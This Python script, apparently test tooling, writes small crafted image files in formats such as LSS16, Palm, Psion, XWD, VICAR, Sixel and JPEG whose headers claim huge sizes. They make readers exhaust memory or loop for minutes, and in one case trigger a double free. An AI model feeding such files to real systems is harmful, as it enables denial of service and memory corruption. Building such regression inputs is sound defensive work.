#!/usr/bin/env python3
"""Writes small files whose headers claim pictures far larger than their data, one for each reader
that once took gigabytes or minutes for one: python3 make-bombs.py FOLDER [JPEG]
Each is made from its format's layout; the JPEG one from a small JPEG (JPEG, when given) whose
frame header is set to 32767 x 32767."""
import os
import struct
import sys


def lss16():
    # Magic, width and height, a palette of 16 colours; then runs of one colour, two bytes each.
    header = struct.pack("<IHH", 0x1413F33D, 65535, 14600) + bytes(48)
    return header + bytes([0x00, 0xFF]) * 22 + b"\x00"


def palm_database():
    # The database header: name, attributes, type "vIMG", creator "View" and one record entry.
    header = bytearray(78)
    header[0:8] = b"bomb\0\0\0\0"
    header[60:68] = b"vIMGView"
    header[76:78] = struct.pack(">H", 1)
    entry = struct.pack(">I", 86) + bytes([0x40, 0x6F, 0x80, 0x00])
    # The image record: its name, the version (1: packed) and type (0: four greys), the size.
    record = bytearray(58)
    record[0:4] = b"bomb"
    record[32] = 1
    record[33] = 0
    record[54:58] = struct.pack(">HH", 65535, 45800)
    data = bytes([0xFF, 0x00]) * 242  # runs of 128 white bytes
    return bytes(header) + entry + bytes(record) + data


def psion_picture():
    # Magic, version, one bitmap: checksum, width, height, bitmap size, bitmap offset.
    header = b"PIC\xdc" + b"\x30\x30" + struct.pack("<H", 1)
    bitmap = struct.pack("<HHHHI", 0, 65535, 65535, 65535, 20)
    return header + bitmap + bytes(80)


def quadtree():
    # Magic, width and height, the layout byte (three channels of eight bits); then blocks.
    return b"PRF1" + struct.pack(">IIB", 0x7FFF, 0x7FFF, 7 | 2 << 5) + bytes(64)


def window_dump():
    # 25 header fields of 32 bits, big-endian: a 24-bit pixmap claiming 65535 x 65535 pixels and
    # a colour map of four thousand million entries.
    fields = [101, 7, 2, 24, 65535, 65535, 0, 1, 32, 1, 32, 32, 65535 * 4, 4,
              0xFF0000, 0xFF00, 0xFF, 8, 256, 0xFFFFFFFF, 65535, 65535, 0, 0, 0]
    return struct.pack(">25I", *fields) + b"\0" + bytes(60)


def cmu_bitmap():
    # Magic, width and height of 32 bits, depth 1; then rows of whole bytes. Sides this large
    # once kept the converter walking its rows for minutes.
    return struct.pack(">IIIH", 0xF10040BB, 0xFFFFFFFF, 0xFFFFFF17, 1) + bytes(100)


def vicar():
    # A label of NAME=VALUE words claiming 20000 lines of 20000 samples; no data follows.
    label = b"LBLSIZE=200 FORMAT='BYTE' TYPE='IMAGE' DIM=2 EOL=0 RECSIZE=20000 ORG='BSQ' NL=20000 NS=20000 NB=1"
    return label.ljust(200, b" ")


def sixel():
    # ESC P q, the size as "1;1;37;65535 (65535 rows are 10923 bands of six), one band, ESC \.
    return b'\x1bPq"1;1;37;65535#0;2;0;0;0#0!37~-\x1b\\'


def microdesign():
    # 128 bytes of header text, then 65535 rows of 12 bytes (which its converter takes for -1 and
    # frees twice) and runs of two bytes each.
    header = b".MDAMicroDesignPCWv1.00\r\npbm2mda\r\n".ljust(128, b"\0")
    return header + struct.pack("<HH", 65535, 12) + bytes([0x00, 0x30]) * 40


def huge_jpeg(path):
    data = bytearray(open(path, "rb").read())
    place = 2
    while place + 4 < len(data):
        marker, length = data[place + 1], struct.unpack(">H", data[place + 2:place + 4])[0]
        if marker in (0xC0, 0xC1, 0xC2):
            data[place + 5:place + 9] = struct.pack(">HH", 32767, 32767)
            return bytes(data)
        place += 2 + length
    raise SystemExit("no frame header in " + path)


folder = sys.argv[1]
os.makedirs(folder, exist_ok=True)
made = {
    "lss16-claims-a-thousand-million-pixels.lss": lss16(),
    "palm-claims-three-thousand-million-pixels.pdb": palm_database(),
    "psion-claims-four-thousand-million-pixels.pic": psion_picture(),
    "quadtree-of-32767-pixels-a-side.prf": quadtree(),
    "window-dump-of-a-huge-colour-map.xwd": window_dump(),
    "cmu-bitmap-of-four-thousand-million-rows.cmu": cmu_bitmap(),
    "vicar-label-of-20000-lines.vcr": vicar(),
    "sixel-of-65535-rows.six": sixel(),
    "microdesign-of-65535-rows.mda": microdesign(),
}
if len(sys.argv) > 2:
    made["jpeg-of-32767-pixels-a-side.jpg"] = huge_jpeg(sys.argv[2])
for name, data in made.items():
    with open(os.path.join(folder, name), "wb") as out:
        out.write(data)
